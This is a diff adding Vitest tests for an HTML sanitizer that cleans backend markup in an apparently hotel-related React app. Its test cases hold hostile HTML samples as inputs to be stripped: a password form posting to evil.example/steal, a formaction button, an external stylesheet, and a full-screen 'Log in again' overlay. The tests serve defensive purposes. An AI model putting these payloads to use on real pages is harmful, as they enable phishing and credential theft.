@@ -1,6 +1,6 @@
 import { render } from '@testing-library/react';
 import { describe, expect, it } from 'vitest';
-import { renderHTML } from './render-html';
+import { renderHTML, sanitizeHtml } from './render-html';
 
 describe('renderHTML', () => {
   const show = (html: string) => render(renderHTML(html)).container.firstElementChild as HTMLElement;
@@ -21,5 +21,43 @@ describe('renderHTML', () => {
     const link = show('<a href="https://example.org" target="_blank">x</a>').querySelector('a');
     expect(link?.getAttribute('target')).toBe('_blank');
     expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
+  });
+});
+
+describe('sanitizeHtml on markup from the backend', () => {
+  it.each([
+    ['a style element', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
+    ['a style element inside a picture', '<svg><style>*{opacity:0}</style></svg><p>a</p>', '<svg></svg><p>a</p>'],
+    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>a</p>', '<p>a</p>'],
+    [
+      'a layer over the page',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Log in again</div>',
+      '<div>Log in again</div>',
+    ],
+    ['a style on a picture', '<img src="x.png" style="position:fixed;top:0;width:100vw">', '<img src="x.png">'],
+    ['a class of the app', '<div class="ion-page">x</div>', '<div>x</div>'],
+    [
+      'a password form posting to another site',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Log in</button></form>',
+      'Log in',
+    ],
+    ['a field outside a form', '<p>PIN <input name="pin" autofocus></p>', '<p>PIN </p>'],
+    ['a text area', '<textarea name="card">x</textarea>', 'x'],
+    ['a choice', '<select name="s"><option>a</option></select>', 'a'],
+    ['a button sending another form', '<button form="login" formaction="https://evil.example/">Go</button>', 'Go'],
+  ])('drops %s', (_case, html, expected) => {
+    expect(sanitizeHtml(html)).toBe(expected);
+  });
+
+  it.each([
+    '<h2>Welcome</h2><p>Check-in from <strong>15:00</strong>, check-out until <em>11:00</em>.</p>',
+    '<ul><li>Spa</li><li>Pool</li></ul><ol><li>First</li></ol>',
+    '<p>Line one<br>line two</p>',
+    '<img src="https://example.org/lake.jpg" alt="Lake">',
+    '<table><tbody><tr><td>Breakfast</td><td>7–10</td></tr></tbody></table>',
+    '<a href="https://example.org/spa">Spa</a>',
+    '<a href="tel:+43123">Call</a> <a href="mailto:desk@example.org">Write</a>',
+  ])('keeps formatted text %j as it is', (html) => {
+    expect(sanitizeHtml(html)).toBe(html);
   });
 });
